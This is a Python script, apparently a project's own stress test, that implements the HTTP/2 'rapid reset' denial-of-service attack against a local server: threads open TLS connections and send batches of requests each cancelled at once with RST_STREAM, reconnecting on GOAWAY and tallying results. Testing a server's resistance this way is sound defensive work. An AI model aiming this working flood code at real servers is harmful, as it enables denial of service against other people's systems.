"""Rapid reset: complete ListBoreholes requests, each cancelled (RST_STREAM CANCEL) right after its
last frame, sent in batches on CONNECTIONS TLS connections (a thread each) for SECONDS; a reader
thread per connection drains the socket and answers SETTINGS and PING. A connection the server
ends is opened again. Usage: rapid_reset.py PORT CONNECTIONS SECONDS [SRS]. Prints one line of
counts at the end (streams written: the server may not have read the last ones of a connection it
ended)."""

import collections
import os
import select
import socket
import ssl
import struct
import sys
import threading
import time

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "tests", "dispatch"))
from stalled_streams import frame, h2_tls_context, list_boreholes_call  # noqa: E402

BATCH = 50
CANCEL = 8
HEADERS, DATA, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE = 1, 0, 3, 4, 6, 7, 8


class Connection:
    """One TLS connection used by a writer and a reader thread; the SSL object is only touched under
    the lock and without blocking (OpenSSL objects are not shared between threads otherwise)."""

    def __init__(self, context, port):
        self.sock = context.wrap_socket(socket.create_connection(("127.0.0.1", port)))
        self.sock.setblocking(False)
        self.lock = threading.Lock()
        self.closed = False
        self.replies = []  # frames the reader wants sent (acks); only the writer sends
        self.goaways = []
        self.bytes_read = 0
        self.reader = threading.Thread(target=self.read_all, daemon=True)
        self.reader.start()

    def send(self, data):
        view = memoryview(data)
        while view and not self.closed:
            with self.lock:
                try:
                    view = view[self.sock.send(view):]
                    continue
                except (ssl.SSLWantWriteError, ssl.SSLWantReadError, BlockingIOError):
                    pass
                except OSError:
                    self.closed = True
                    break
            select.select([], [self.sock], [], 0.05)
        return not self.closed

    def read_all(self):
        buf = bytearray()
        while not self.closed:
            select.select([self.sock], [], [], 0.05)
            with self.lock:
                if self.closed:
                    break
                try:
                    while True:
                        chunk = self.sock.recv(65536)
                        if not chunk:
                            self.closed = True
                            break
                        buf += chunk
                        self.bytes_read += len(chunk)
                except (ssl.SSLWantReadError, ssl.SSLWantWriteError, BlockingIOError):
                    pass
                except OSError:
                    self.closed = True
            at = 0
            while len(buf) - at >= 9:
                length = int.from_bytes(buf[at:at + 3], "big")
                if len(buf) - at < 9 + length:
                    break
                kind, flags, payload = buf[at + 3], buf[at + 4], bytes(buf[at + 9:at + 9 + length])
                if kind == SETTINGS and not flags & 1:
                    self.replies.append(frame(SETTINGS, 1, 0, b""))
                elif kind == PING and not flags & 1:
                    self.replies.append(frame(PING, 1, 0, payload))
                elif kind == GOAWAY:
                    self.goaways.append(int.from_bytes(payload[4:8], "big"))
                at += 9 + length
            del buf[:at]

    def close(self):
        with self.lock:
            self.closed = True
            try:
                self.sock.close()
            except OSError:
                pass
        self.reader.join()


def attack(port, context, end, block, body, totals, lock):
    streams = opened = 0
    goaways = collections.Counter()
    while time.monotonic() < end:
        try:
            conn = Connection(context, port)
        except OSError:
            goaways["connect failed"] += 1
            time.sleep(0.05)
            continue
        opened += 1
        out = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(SETTINGS, 0, 0, b"") + frame(
            WINDOW_UPDATE, 0, 0, struct.pack(">I", 1 << 30))
        sid = 1
        while time.monotonic() < end and sid < (1 << 31) - 2 * BATCH:
            while conn.replies:
                out += conn.replies.pop(0)
            for _ in range(BATCH):
                out += (frame(HEADERS, 4, sid, block) + frame(DATA, 1, sid, body) +
                        frame(RST_STREAM, 0, sid, struct.pack(">I", CANCEL)))
                sid += 2
            if not conn.send(out):
                break
            streams += BATCH
            out = b""
        conn.close()
        goaways.update(f"GOAWAY {code}" for code in conn.goaways)
    with lock:
        totals["streams_written"] += streams
        totals["connections"] += opened
        totals.update(goaways)


def main():
    port, connections, seconds = int(sys.argv[1]), int(sys.argv[2]), float(sys.argv[3])
    srs = sys.argv[4] if len(sys.argv) > 4 else ""
    context = h2_tls_context()
    block, body = list_boreholes_call(srs, "bench")  # without credentials the server refuses at once
    totals, lock = collections.Counter(), threading.Lock()
    end = time.monotonic() + seconds
    threads = [threading.Thread(target=attack, args=(port, context, end, block, body, totals, lock))
               for _ in range(connections)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    print(" ".join(f"{k.replace(' ', '_')}={v}" for k, v in sorted(totals.items())))


if __name__ == "__main__":
    main()
